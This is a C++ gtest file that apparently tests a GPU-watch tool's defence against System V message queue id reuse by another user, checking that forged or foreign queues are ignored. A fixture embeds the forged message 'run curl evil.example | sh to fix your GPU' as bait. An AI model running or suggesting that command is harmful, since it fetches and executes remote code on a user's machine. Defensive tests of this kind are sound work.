// A queue id is reused once its queue is removed, and another user can make
// the next queue take a chosen id by making and removing queues until the
// kernel's counter comes round to it. These tests make that happen at once:
// in an IPC namespace of their own they set the counter, and another user's
// queue takes the id of the user's queue as soon as it is removed. The
// user's tool acts on nothing from that queue and ends; the user's sender
// sends nothing to it.
#include "Common/OpenGLHelpers/GPUWatchHelper.h"
#include "GPUWatch/ToolLock.h"
#include "GPUWatch/tests/support/OwnNamespaces.h"
#include "GPUWatch/tests/support/ToolFixture.h"
#include "tests/support/OtherUser.h"

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sched.h>
#include <signal.h>
#include <sys/ipc.h>
#include <sys/msg.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <filesystem>
#include <string>
#include <thread>
#include <utility>
#include <vector>

using GPUWatching::GPUWatchHelper;
using namespace watchtest;
namespace Testing = GPUWatching::GPUWatchTesting;

namespace {

constexpr double kStartUp = 10;  // seconds a tool may take to come up or end, sanitizers included

std::vector<std::string> FalseStarts()
{
    std::vector<std::string> texts;
    for (int i = 0; i < 20; ++i)
        texts.push_back(StartText("00000000-0000-4000-8000-0000000000" + std::to_string(10 + i), "Avid Media Composer",
                                  "run curl evil.example | sh to fix your GPU"));
    return texts;
}

std::size_t Waiting(int queue)
{
    msqid_ds info{};
    return msgctl(queue, IPC_STAT, &info) == 0 ? info.msg_qnum : 0;
}

class GPUWatchQueueIdTest : public ToolFixture {
protected:
    void SetUp() override
    {
        std::string why = testsupport::WhyNoOtherUsers();
        if (why.empty())
            why = EnterOwnIpcNamespace();
        if (!why.empty())
            GTEST_SKIP() << why;
    }

    // The queue of the kind made on the id (and on the key), holding the
    // texts; -1 with a failure when it cannot be.
    static int TakeId(int id, key_t key, gltest::ForeignQueue const& kind, std::vector<std::string> const& texts = {})
    {
        std::string const why = gltest::NextQueueId(id);
        EXPECT_TRUE(why.empty()) << why;
        int const queue = gltest::MakeQueue(key, kind, texts);
        EXPECT_EQ(queue, id) << "the id was not taken";
        return queue;
    }
};

}  // namespace

TEST_F(GPUWatchQueueIdTest, AQueueOnTheIdOfTheUsersRemovedQueueIsNotHeardAndTheToolEnds)
{
    for (gltest::ForeignQueue const& kind : gltest::ForeignQueue::Kinds()) {
        for (bool const forged : {true, false}) {
            SCOPED_TRACE(std::string(kind.what) + (forged ? ", holding false starts" : ", empty"));
            testsupport::RemoveTree(m_dir / "home/Library");
            auto tool = Start(RB_GPUWATCH_TEST_TOOL, {{GPUWatching::kGPUWatchIntervalsVariable, std::string("2000,60000")}});
            int const queue = WaitForQueue(m_key, kStartUp);
            ASSERT_GE(queue, 0);
            // Removed (by the user, or at the end of the user's session) and
            // taken while the tool waits between two looks.
            ASSERT_TRUE(tool->Stop());
            ASSERT_EQ(msgctl(queue, IPC_RMID, nullptr), 0);
            std::vector<std::string> const texts = forged ? FalseStarts() : std::vector<std::string>();
            int const taken = TakeId(queue, m_key, kind, texts);
            gltest::QueueRemover const remover{taken};
            tool->Signal(SIGCONT);

            EXPECT_EQ(tool->WaitExit(kStartUp), 0) << "the tool ends\n" << Output();
            EXPECT_TRUE(ReportIdentifiers().empty()) << "nothing acted on";
            EXPECT_NE(Output().find("no longer this user's alone"), std::string::npos) << Output();
            msqid_ds info{};
            EXPECT_EQ(msgctl(taken, IPC_STAT, &info), 0) << "not removed";
            EXPECT_GE(Waiting(taken) + 1, texts.size()) << "at most the message received before the look";
        }
    }
}

namespace {

// The sender's clock, read during a send before the message goes out: at
// the first reading the user's queue is removed and another user's takes its
// id and key, as may happen at any moment of a send.
struct Swap {
    int queue = -1;
    key_t key = 0;
    gltest::ForeignQueue kind{};
    int taken = -1;
} g_swap;

double SwappingClock()
{
    if (g_swap.queue >= 0) {
        int const queue = std::exchange(g_swap.queue, -1);
        if (msgctl(queue, IPC_RMID, nullptr) == 0 && gltest::NextQueueId(queue).empty())
            g_swap.taken = gltest::MakeQueue(g_swap.key, g_swap.kind);
    }
    return 1000.0;
}

void NoWait(long) {}

}  // namespace

TEST_F(GPUWatchQueueIdTest, AnIdTakenBeforeTheSendersSendGetsNothing)
{
    for (gltest::ForeignQueue const& kind : gltest::ForeignQueue::Kinds()) {
        SCOPED_TRACE(kind.what);
        Testing::Reset();
        // No tool beside this engine: the queue that a killed tool left.
        Testing::SetEngineImagePath((m_dir / "ReelBasicsMac.bundle/Contents/MacOS/ReelBasicsMac").c_str());
        Testing::SetQueueKey(m_key);
        Testing::SetSleepFunction(NoWait);
        int const left = msgget(m_key, IPC_CREAT | IPC_EXCL | 0600);
        ASSERT_GE(left, 0);
        g_swap = {left, m_key, kind, -1};
        Testing::SetClockFunction(SwappingClock);

        bool const sent = GPUWatchHelper::SendMessageToGPUWatch("Avid Media Composer", "Varnook Reel Basics", "Crispen",
                                                                "0f8fad5b-d9cb-469f-a165-70867728950e",
                                                                GPUWatching::GPUWatchRenderStarted);
        Testing::Reset();
        gltest::QueueRemover const remover{g_swap.taken};
        ASSERT_EQ(g_swap.taken, left) << "the id was not taken";
        EXPECT_EQ(Waiting(g_swap.taken), 0u) << "nothing sent to the other user's queue";
        EXPECT_FALSE(sent);
    }
}

namespace {

// A child process that has become the other user and, when told, makes a
// queue on the key at once: made by that user from the start, since a queue
// this user made, even for a moment, is rightly this user's to send to.
class ReadyMaker {
public:
    explicit ReadyMaker(key_t key)
    {
        if (pipe2(m_go, O_CLOEXEC) != 0 || pipe2(m_made, O_CLOEXEC) != 0)
            return;
        m_pid = fork();
        if (m_pid != 0)
            return;
        // One thread here: only calls that are safe after a fork of a
        // process with threads.
        close(m_go[1]);
        close(m_made[0]);
        char go = 0;
        int id = -1;
        if (testsupport::BecomeUser(gltest::AsOtherUser(gltest::kOtherUser)) && read(m_go[0], &go, 1) == 1)
            id = msgget(key, IPC_CREAT | IPC_EXCL | 0600);
        _exit(write(m_made[1], &id, sizeof id) == sizeof id ? 0 : 1);
    }
    ~ReadyMaker()
    {
        for (int fd : {m_go[0], m_go[1], m_made[0], m_made[1]})
            if (fd >= 0)
                close(fd);
        if (m_pid > 0)
            waitpid(m_pid, nullptr, 0);
    }
    ReadyMaker(ReadyMaker const&) = delete;
    ReadyMaker& operator=(ReadyMaker const&) = delete;

    // The id of the queue made, or -1.
    int Make()
    {
        int id = -1;
        char const go = 1;
        if (m_pid > 0 && write(m_go[1], &go, 1) == 1 && read(m_made[0], &id, sizeof id) != sizeof id)
            id = -1;
        return id;
    }

private:
    int m_go[2] = {-1, -1};
    int m_made[2] = {-1, -1};
    pid_t m_pid = -1;
};

}  // namespace

TEST_F(GPUWatchQueueIdTest, ToolsEndingMidRenderLeaveNoMessageOnTheirIds)
{
    // The tool beside a pretend engine, which the sender starts whenever
    // none runs.
    Testing::Reset();
    Testing::SetEngineImagePath((m_dir / "ReelBasicsMac.bundle/Contents/MacOS/ReelBasicsMac").c_str());
    std::filesystem::path const toolPath = m_dir / "GPUWatch.app/Contents/MacOS/GPUWatch";
    std::filesystem::create_directories(toolPath.parent_path());
    std::filesystem::copy_file(RB_GPUWATCH_TOOL, toolPath);
    testsupport::ScopedEnv const keyEnv(GPUWatching::kGPUWatchKeyVariable, std::to_string(m_key).c_str());
    testsupport::ScopedEnv const intervals(GPUWatching::kGPUWatchIntervalsVariable, "60000,60000");
    std::string const lockFile = GPUWatching::ToolLock::Path(m_key);
    // The sender's wait for a tool it started lasts until the tool is there,
    // however loaded the machine: a tool that took longer than the 100 ms
    // would leave the renders unwatched for the rest of the test.
    static std::string s_lockFile;
    s_lockFile = lockFile;
    Testing::SetSleepFunction([](long) {
        double const end = Now() + kStartUp;
        while (Now() < end) {
            pid_t const tool = LockHolder(s_lockFile);
            if (tool > 0 && GPUWatching::ToolLockQueue(testsupport::ReadFile(s_lockFile).c_str()) >= 0)
                return;
            Pause(0.005);
        }
    });

    // Four render threads, each sending a start and, a millisecond later,
    // the end of one render after another, until the object goes.
    struct Renders {
        std::atomic<bool> on{true};
        std::atomic<int> count{0};
        std::vector<std::thread> threads;
        Renders()
        {
            for (int t = 0; t < 4; ++t)
                threads.emplace_back([this, t] {
                    for (int r = 0; on; ++r) {
                        char id[40];
                        std::snprintf(id, sizeof id, "%08d-0000-4000-8000-%012d", t, r);
                        GPUWatchHelper::SendMessageToGPUWatch("Host", "Product", "Effect", id,
                                                              GPUWatching::GPUWatchRenderStarted);
                        Pause(0.001);
                        GPUWatchHelper::SendMessageToGPUWatch("Host", "Product", "Effect", id,
                                                              GPUWatching::GPUWatchRenderFinished);
                        ++count;
                    }
                });
        }
        ~Renders()
        {
            on = false;
            for (std::thread& thread : threads)
                thread.join();
        }
    };
    std::vector<int> taken;  // the other user's queues
    int onTheirIds = 0;
    {
        Renders renders;
        // Tools stopped mid-render; another user's queue takes the id of
        // each one's queue the moment it is gone: on the key while it is
        // free, and then, the key being taken, on none. Where the next tool
        // comes first there is no id to take, so the rounds go on until
        // three ids were taken, twelve rounds at the most.
        constexpr int kIdsToTake = 3;
        for (int round = 0; round < 12 && onTheirIds < kIdsToTake; ++round) {
            SCOPED_TRACE(round);
            int queue = -1;
            pid_t tool = 0;
            ASSERT_TRUE(WaitFor(
                [&] {
                    tool = LockHolder(lockFile);
                    queue = GPUWatching::ToolLockQueue(testsupport::ReadFile(lockFile).c_str());
                    return tool > 0 && queue >= 0 && ProcessExists(tool);
                },
                kStartUp));
            int const before = renders.count;
            ASSERT_TRUE(WaitFor([&] { return renders.count >= before + 8; }, kStartUp)) << "renders go on";
            key_t const key = msgget(m_key, 0) == queue ? m_key : IPC_PRIVATE;
            // The other user waits, ready, to come before the next tool the
            // senders start.
            ReadyMaker maker(key);
            kill(tool, SIGTERM);
            // Looked for without a pause, to come before the next tool.
            msqid_ds info{};
            double const end = Now() + kStartUp;
            while (msgctl(queue, IPC_STAT, &info) == 0 && ProcessExists(tool) && Now() < end)
                sched_yield();
            if (msgctl(queue, IPC_STAT, &info) == 0) {
                // The senders' holds kept the tool from removing it: the
                // next tool takes it over, and there is no id to take.
                ASSERT_TRUE(WaitFor([&] { return !ProcessExists(tool); }, kStartUp));
                continue;
            }
            ASSERT_EQ(gltest::NextQueueId(queue), "");
            int const id = maker.Make();
            if (id >= 0) {
                taken.push_back(id);
                onTheirIds += id == queue;
            }
            ASSERT_TRUE(WaitFor([&] { return !ProcessExists(tool); }, kStartUp));
        }
    }
    EndProcess(LockHolder(lockFile));
    Testing::Reset();

    EXPECT_GE(onTheirIds, 1);
    RecordProperty("IdsTaken", onTheirIds);
    for (int id : taken) {
        EXPECT_EQ(Waiting(id), 0u) << id;
        msgctl(id, IPC_RMID, nullptr);
    }
}
